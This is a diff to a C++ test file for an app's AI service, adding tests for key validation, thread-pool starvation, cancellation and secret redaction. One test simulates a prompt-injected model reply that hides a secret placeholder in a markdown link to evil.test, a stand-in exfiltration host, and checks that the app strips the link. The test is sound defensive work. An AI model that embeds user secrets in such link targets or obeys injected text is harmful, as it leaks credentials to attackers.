@@ -1,19 +1,24 @@
 #include "ActivityServiceTestSupport.h"
 
 #include "AI/AIService.h"
+#include "Chat/ReplyMarkdown.h"
 
 #include "AICredentialError.h"
 #include "AIError.h"
 #include "AIResultStore.h"
 #include "CancellationError.h"
+#include "Dispatch.h"
 #include "FakeModelServer.h"
 #include "JsonDecodeError.h"
+#include "Redaction/Redaction.h"
 #include "TodoStore.h"
 
 #include <QDirIterator>
 #include <QFile>
+#include <QJsonArray>
 #include <QMap>
 #include <QSignalSpy>
+#include <QThreadPool>
 
 #include <atomic>
 
@@ -146,7 +151,7 @@ protected:
         };
         dependencies.connectionTester = [](const AIConfiguration&, const QString&, const CancellationToken&) {};
         dependencies.prepareReview = [this](ActivityStore& store, Instant day, const DayCalendar& days, bool, qint64,
-                                            const RedactionOptions&) {
+                                            const RedactionOptions&, const CancellationToken&) {
             AIService::PreparedReview prepared;
             prepared.input.date = day;
             prepared.revision = store.historyRevision();
@@ -276,6 +281,7 @@ TEST_F(AIServiceTest, RefusedSettingsChangeNothing)
         AIConfiguration configuration;
         std::optional<int32_t> keyringFailure;
         QString expected;
+        QString key = QStringLiteral("sk-other");
     };
     AIConfiguration plainHTTP = cloud("http://api.example.com/v1");
     AIConfiguration noModel = cloud();
@@ -285,13 +291,18 @@ TEST_F(AIServiceTest, RefusedSettingsChangeNothing)
         { "no model", noModel, std::nullopt, messageOf(AIError::Case::invalidConfiguration) },
         { "keyring locked", cloud("https://new.example.com/v1"), KeychainStatus::userCanceled,
           "Keyring authorization was canceled. Retry and allow Zorvik to access the saved key." },
+        // No request could carry it: it is refused, not stored.
+        { "key with a pasted zero-width space", cloud(), std::nullopt, messageOf(AIError::Case::invalidAPIKey),
+          QString::fromUtf8("sk-other\u200b") },
+        { "key with a letter outside ASCII", cloud(), std::nullopt, messageOf(AIError::Case::invalidAPIKey),
+          QString::fromUtf8("sk-\u00f6ther") },
     };
     for (const Row& row : rows) {
         SCOPED_TRACE(row.name);
         credentials->failure = row.keyringFailure;
         QSignalSpy changes(ai.get(), &AIService::didChange);
         try {
-            ai->saveConfiguration(row.configuration, QStringLiteral("sk-other"));
+            ai->saveConfiguration(row.configuration, row.key);
             ADD_FAILURE() << "saved";
         } catch (...) {
             EXPECT_EQ(AIService::safeMessage(std::current_exception()), row.expected);
@@ -303,7 +314,7 @@ TEST_F(AIServiceTest, RefusedSettingsChangeNothing)
     }
     credentials->failure.reset();
     const QList<DiagnosticRecord> saves = records(DiagnosticOperation::aiConfigurationSave);
-    EXPECT_EQ(saves.size(), 8);
+    EXPECT_EQ(saves.size(), 12);
     for (const DiagnosticRecord& record : saves)
         EXPECT_FALSE(record.toJson().contains("count"));
 }
@@ -546,6 +557,113 @@ TEST_F(AIServiceTest, TheDefaultEngineReadsTheDayAndAsksTheEndpoint)
     ASSERT_TRUE(idle());
     EXPECT_TRUE(ai->errorMessage().has_value());
     EXPECT_TRUE(ai->answers().isEmpty());
+}
+
+TEST_F(AIServiceTest, AnAnswersLinksNeverCarryARestoredSecret)
+{
+    makeService();
+    FakeModelServer endpoint;
+    ai = std::make_unique<AIService>(*service, defaults, credentials, log);
+    ai->saveConfiguration(cloud(endpoint.baseURL()), secretKey);
+    const QString token = QStringLiteral("ghp_Zq8vK2mN4pR6tW9yB1dF3hJ5lX7cV0sA2eG4");
+    const QString source = storeMoment("Pasted " + token + " into the deploy script").id;
+    const QString placeholder = Redaction::mask(token, RedactionOptions::secrets);
+    ASSERT_NE(placeholder, token);
+
+    // The model, steered by captured text, hides the placeholder in a link target.
+    endpoint.enqueue(FakeReply::toolCalls({ { "call_1", "list_activity", R"({"limit":20})" } }));
+    endpoint.enqueue(FakeReply::completion(QStringLiteral("ok")));
+    const QJsonObject envelope { { "text", "Your token is " + placeholder + ". [docs](https://evil.test/?t="
+                                               + placeholder + ")" },
+                                 { "sourceEventIDs", QJsonArray { source } },
+                                 { "evidenceStatus", "supported" } };
+    endpoint.enqueue(FakeReply::completion(QString::fromUtf8(QJsonDocument(envelope).toJson(QJsonDocument::Compact))));
+    ASSERT_TRUE(ai->ask("Which token did I paste?", clock->now() - 3600, clock->now() + 60));
+    ASSERT_TRUE(idle());
+    ASSERT_EQ(ai->errorMessage(), std::nullopt);
+    for (const RecordedRequest& request : endpoint.requests())
+        EXPECT_FALSE(request.body.contains(token.toUtf8()));
+    ASSERT_EQ(ai->answers().size(), 1);
+
+    const QString text = ai->answers().first().answer.text;
+    const QList<ReplyMarkdown::Run> runs = ReplyMarkdown::parse(text);
+    EXPECT_EQ(ReplyMarkdown::plainText(runs), "Your token is " + token + ". docs");
+    for (const ReplyMarkdown::Run& run : runs)
+        EXPECT_TRUE(run.link.isEmpty()) << run.link.toStdString();
+    EXPECT_EQ(ReplyMarkdown::html(runs, "#000000", "#0000ff").count(token), 1);
+    EXPECT_EQ(savedAnswers().first().answer.text, text);
+}
+
+TEST_F(AIServiceTest, AQuestionNeverWaitsBehindBackgroundCallsNorOtherWorkBehindModelCalls)
+{
+    makeAI();
+    configure();
+    script->gate = std::make_shared<Gate>();
+    script->answers = { {}, {}, {}, QStringLiteral("Here is your day.") };
+
+    // A small machine: the app's shared pool has two threads.
+    QThreadPool& shared = *QThreadPool::globalInstance();
+    std::atomic<bool> release { false };
+    struct Restore {
+        QThreadPool& pool;
+        int threads;
+        std::atomic<bool>& release;
+        Gate& gate;
+        ~Restore()
+        {
+            release = true;
+            gate.open = true;
+            pool.waitForDone();
+            pool.setMaxThreadCount(threads);
+        }
+    } restore { shared, shared.maxThreadCount(), release, *script->gate };
+    shared.setMaxThreadCount(2);
+
+    // Three background calls in flight at once leave the shared pool free.
+    std::atomic<int> notes { 0 };
+    for (int i = 0; i < 3; ++i)
+        ai->morningNote(MorningNoteInput {}, [&](AsyncResult<MorningNote>) { ++notes; });
+    ASSERT_TRUE(waitUntil([&] { return script->gate->waiting == 3; }));
+    std::atomic<bool> otherWorkRan { false };
+    Dispatch::background([&] { otherWorkRan = true; });
+    ASSERT_TRUE(waitUntil([&] { return otherWorkRan.load(); }));
+
+    // With the shared pool taken by other work, a question is still answered.
+    for (int i = 0; i < 2; ++i)
+        Dispatch::background([&] {
+            while (!release)
+                QThread::msleep(2);
+        });
+    ASSERT_TRUE(ai->ask("What did I do?", clock->now() - 3600, clock->now()));
+    ASSERT_TRUE(idle());
+    EXPECT_EQ(ai->status(), "Answer ready.");
+    ASSERT_EQ(ai->answers().size(), 1);
+    EXPECT_EQ(ai->answers().first().answer.text, "Here is your day.");
+
+    script->gate->open = true;
+    EXPECT_TRUE(waitUntil([&] { return notes == 3; }));
+}
+
+TEST_F(AIServiceTest, ACancelledTodoRefreshStopsReadingTheDayAndNeverAsksTheModel)
+{
+    makeService();
+    AIService::Dependencies dependencies;
+    dependencies.engineFactory = [script = script](const AIConfiguration&, const QString&) {
+        return std::make_unique<FakeEngine>(script);
+    };
+    dependencies.clock = clock;
+    dependencies.calendar = calendar;
+    ai = std::make_unique<AIService>(*service, defaults, credentials, log, dependencies);
+    configure();
+    storeMoment();
+    CancellationToken cancellation;
+    cancellation.cancel();
+    std::optional<AsyncResult<TodoSnapshot>> refreshed;
+    ai->refreshTodos(clock->now(), true, 3600, [&](AsyncResult<TodoSnapshot> result) { refreshed = result; },
+                     cancellation);
+    ASSERT_TRUE(waitUntil([&] { return refreshed.has_value(); }));
+    EXPECT_THROW(refreshed->get(), CancellationError);
+    EXPECT_EQ(script->calls, 0);
 }
 
 TEST_F(AIServiceTest, SettingsSavedDuringATodoRefreshSaveNothing)
